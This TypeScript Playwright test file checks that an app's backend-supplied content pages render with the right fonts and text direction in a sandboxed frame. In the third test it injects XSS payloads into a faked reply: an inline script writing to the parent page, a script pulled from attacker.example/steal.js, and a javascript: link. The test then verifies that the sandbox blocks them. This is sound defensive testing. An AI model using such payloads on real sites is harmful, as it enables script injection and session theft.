// Content pages against the development backend: a signed-in line opens a page, which shows the
// backend's HTML in the language's font inside a sandboxed frame, later than the reply by the
// page's delay; a script in the page reaches neither the app's document nor its storage.
import assert from 'node:assert/strict';
import { after, afterEach, before, test } from 'node:test';
import type { BrowserContext, Frame, Page } from 'playwright-core';
import { screenshot, startHarness, type Harness } from './harness';

/**
 * One harness serves the whole run. It is assigned only in the before hook, so nothing at module
 * level may use it.
 */
let harness: Harness;
before(async () => {
  harness = await startHarness();
});
after(() => harness.close());
// A reply armed by a test that failed before using it up would otherwise land in the next test.
// The test has already closed its own context in its finally block, so the clearing request goes
// out from a fresh phone.
afterEach(async () => {
  const { context } = await harness.newPhone();
  await context.request.delete('/__dev/fault');
  await context.close();
});

/** Signs in through the app itself, so that its enciphered login cache is stored. */
async function signedInPhone(): Promise<{ context: BrowserContext; page: Page }> {
  // The order matters: the login screen must be drawn before the fields are filled, and the tab
  // bar is the sign that the login is finished. Callers then leave this page with a full
  // navigation, and the session survives that only through what the context has stored.
  const { context, page } = await harness.newPhone();
  await page.goto('/');
  await page.locator('[data-screen="login"]').waitFor({ timeout: 10_000 });
  await page.getByRole('textbox', { name: '075XXXXXXXX' }).fill('07501234567');
  await page.getByLabel('Password', { exact: true }).fill('Tovra@2026');
  await page.getByRole('button', { name: 'SIGN IN' }).tap();
  await page.locator('[data-screen="tabbar"]').waitFor({ timeout: 10_000 });
  return { context, page };
}

/**
 * Expects a page whose context is already signed in, and navigates it away from the app to the
 * opener page. The frame it returns has loaded but may still be transparent, so a test that looks
 * at pixels also waits for its opacity.
 */
async function openPage(page: Page, name: string, lang = 'en'): Promise<Frame> {
  await page.goto(`/e2e/pages/contentPages.html?lang=${lang}`);
  await page.getByRole('button', { name, exact: true }).tap();
  const element = page.getByTestId('content-frame');
  await element.waitFor({ timeout: 10_000 });
  // Both steps can give null: the handle when the element has gone, the content frame when the
  // element is not a frame. One check covers both, so callers never handle a missing frame.
  const frame = await (await element.elementHandle())?.contentFrame();
  if (!frame) throw new Error('no content frame');
  await frame.waitForLoadState();
  return frame;
}

test('the about page shows the backend HTML in the English font and closes with its icon', async () => {
  const { context, page } = await signedInPhone();
  try {
    const frame = await openPage(page, 'about-us');
    await page.waitForFunction(
      () =>
        getComputedStyle(document.querySelector('[data-testid="content-frame"]') as Element)
          .opacity === '1',
    );
    await frame.getByRole('heading', { name: 'About Tovra' }).waitFor();
    // Runs inside the frame, so document here is the content page's own. The embedded flag is true
    // only if the first style element carries its font as a data URL; a page without a style
    // element gives false instead of throwing.
    const look = await frame.evaluate(async () => {
      await document.fonts.ready;
      return {
        family: getComputedStyle(document.querySelector('p') as Element).fontFamily,
        embedded: document.querySelector('style')?.textContent?.includes('data:font/') ?? false,
      };
    });
    assert.deepEqual(look, { family: 'customFont, sans-serif', embedded: true });
    assert.equal(
      await page.getByRole('heading', { name: 'ABOUT US' }).isVisible(),
      true,
      'the title bar shows the page title in capitals',
    );
    await screenshot(page, 'content-about-en');

    await page.getByRole('button', { name: 'Close' }).tap();
    await page.locator('[data-screen="content-opener"]').waitFor();
    // count() reads the page at once without waiting, so it must follow the wait for the opener
    // screen.
    assert.equal(await page.getByTestId('content-frame').count(), 0);
  } finally {
    await context.close();
  }
});

test('the Arabic terms page comes in Arabic, right to left', async () => {
  const { context, page } = await signedInPhone();
  try {
    // The listener has to be in place before openPage, because the tap in there is what sends the
    // request.
    const asked: string[] = [];
    page.on('request', (request) => {
      if (request.url().endsWith('/getcontentsetting')) asked.push(request.postData() ?? '');
    });
    const frame = await openPage(page, 'terms-and-conditions', 'ar');
    const title = page.getByRole('heading', { name: 'الشروط والأحكام' });
    await title.waitFor();
    await frame.locator('[dir="rtl"] h2').waitFor();
    await page.waitForFunction(
      () =>
        getComputedStyle(document.querySelector('[data-testid="content-frame"]') as Element)
          .opacity === '1',
      undefined,
      { timeout: 5_000 },
    );
    // With no request caught, the empty object leaves the three fields undefined, and the
    // comparison below fails with a readable difference instead of a parse error.
    const body = JSON.parse(asked[0] ?? '{}') as Record<string, string>;
    assert.deepEqual(
      [body.identifier, body.lang, body.storeId],
      ['terms-and-conditions', 'ar', '2'],
    );
    assert.equal(
      await title.evaluate((element) => getComputedStyle(element).direction),
      'rtl',
      'the title bar runs right to left',
    );
    // The Arabic page names two embedded families before the generic one. The browser goes through
    // them in order for each character, so whatever the first lacks is drawn from the second.
    const look = await frame.evaluate(async () => {
      await document.fonts.ready;
      const paragraph = document.querySelector('p') as Element;
      return {
        heading: document.querySelector('h2')?.textContent,
        direction: getComputedStyle(paragraph).direction,
        family: getComputedStyle(paragraph).fontFamily,
        embedded: document.querySelector('style')?.textContent?.includes('data:font/') ?? false,
      };
    });
    assert.deepEqual(look, {
      heading: 'الشروط والأحكام',
      direction: 'rtl',
      family: 'customFont, customLatinFont, sans-serif',
      embedded: true,
    });
    await screenshot(page, 'content-terms-ar');
  } finally {
    await context.close();
  }
});

test('a script in a backend page reaches neither the app page nor its storage', async () => {
  const { context, page } = await signedInPhone();
  try {
    // Two of these parts, the inline script and the javascript link, would leave the same mark on
    // the app's body, which is read at the end. The last link is an ordinary one and must still
    // work, which shows that links are not simply dead.
    const hostile =
      '<h2>Offers</h2><p>Read on.</p>' +
      '<script>parent.document.body.dataset.hacked = "inline"</script>' +
      '<script src="https://attacker.example/steal.js"></script>' +
      '<a href="javascript:parent.document.body.dataset.hacked=1">Tap here</a>' +
      '<a href="https://tovra.example/offers">Offers page</a>';
    // Must be armed before openPage asks for the content. It is set for a single reply, and the
    // body is passed as text because it takes the place of the whole reply, envelope included.
    await context.request.post('/__dev/fault', {
      data: {
        endpoint: 'getcontentsetting',
        status: 200,
        times: 1,
        body: JSON.stringify({
          responseCode: '0000',
          message: 'Success',
          data: { title: 'Offers', identifier: 'license', content: hostile },
        }),
      },
    });
    // An init script runs in documents loaded after it is added, before their own scripts. Hence
    // it comes before openPage navigates. The replacement records each address and opens nothing,
    // so the test can compare the list.
    await page.addInitScript(() => {
      const opened: string[] = [];
      (window as unknown as { opened: string[] }).opened = opened;
      window.open = (url?: string | URL) => {
        opened.push(String(url));
        return null;
      };
    });
    const frame = await openPage(page, 'license');
    await frame.getByRole('heading', { name: 'Offers' }).waitFor();
    // Read from the app page, outside the frame. Without a stored value here, the frame's failure
    // to read storage would prove nothing.
    const appStorage = await page.evaluate(() =>
      localStorage.getItem('CapacitorStorage.SQlQjP(WsP#z9!byow@PtKON'),
    );
    assert.ok(appStorage, 'the app has a stored session to protect');

    // Code running inside the frame, as any script of the page would.
    // (Given as text: the test runner's transpiler would add helpers the frame does not have.)
    const reach = (await frame.evaluate(`(() => {
      const attempt = (action) => {
        try {
          return String(action());
        } catch (error) {
          return error.name;
        }
      };
      return {
        origin: window.origin,
        storage: attempt(() => localStorage.length),
        parentDocument: attempt(() => window.parent.document.title),
        parentStorage: attempt(() => window.parent.localStorage.length),
        cookie: attempt(() => document.cookie),
      };
    })()`)) as Record<string, string>;
    // The origin is the text 'null', not the value: that is how a browser writes the opaque origin
    // of a sandboxed frame.
    assert.deepEqual(reach, {
      origin: 'null',
      storage: 'SecurityError',
      parentDocument: 'SecurityError',
      parentStorage: 'SecurityError',
      cookie: 'SecurityError',
    });

    // The javascript link is clicked first. When the second click has been recorded, a list with
    // just the ordinary address shows that the first one opened nothing, and the mark is read
    // after both.
    await frame.getByText('Tap here').click();
    await frame.getByText('Offers page').click();
    await page.waitForFunction(() => (window as unknown as { opened: string[] }).opened.length > 0);
    assert.equal(await page.evaluate(() => document.body.dataset.hacked ?? null), null);
    assert.deepEqual(
      await page.evaluate(() => (window as unknown as { opened: string[] }).opened),
      ['https://tovra.example/offers'],
    );
    // The page itself stayed where it was.
    await frame.getByRole('heading', { name: 'Offers' }).waitFor();
    await screenshot(page, 'content-hostile-en');
  } finally {
    await context.close();
  }
});
